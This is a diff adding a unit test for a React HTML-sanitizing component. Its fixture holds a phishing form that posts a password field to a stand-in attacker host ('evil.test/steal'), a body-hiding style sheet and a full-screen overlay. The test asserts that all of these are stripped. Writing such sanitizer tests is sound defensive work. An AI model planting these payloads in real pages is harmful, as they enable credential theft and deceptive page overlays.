@@ -16,3 +16,23 @@ it('keeps markup and drops scripts, handlers and script URLs', () => {
   expect(html).toContain('<p>好<b>图</b></p>');
   expect(html).not.toMatch(/script|onerror|javascript:/);
 });
+
+it('drops forms with their controls, style sheets and positioning; keeps the other styles', () => {
+  const { container } = render(
+    <SafeHtml
+      html={
+        '<form action="https://evil.test/steal" method="post"><p>账号</p><input name="pwd">' +
+        '<button formaction="https://evil.test">提交</button></form>' +
+        '<style>body{display:none}</style>' +
+        '<div style="position: fixed; inset: 0; z-index: 9999; color: red; top: 0">遮罩</div>' +
+        '<p style="position:absolute;left:-10px;inset-inline-start:0">偏移</p>'
+      }
+    />,
+  );
+  const html = container.innerHTML;
+  expect(html).not.toMatch(/<form|<input|<button|<style|action=|formaction|display:\s*none/);
+  expect(html).not.toMatch(/position|inset|z-index|top:|left:/);
+  expect(html).toContain('<p>账号</p>');
+  expect(html).toContain('<div style="color: red;">遮罩</div>');
+  expect(html).toContain('<p>偏移</p>');
+});
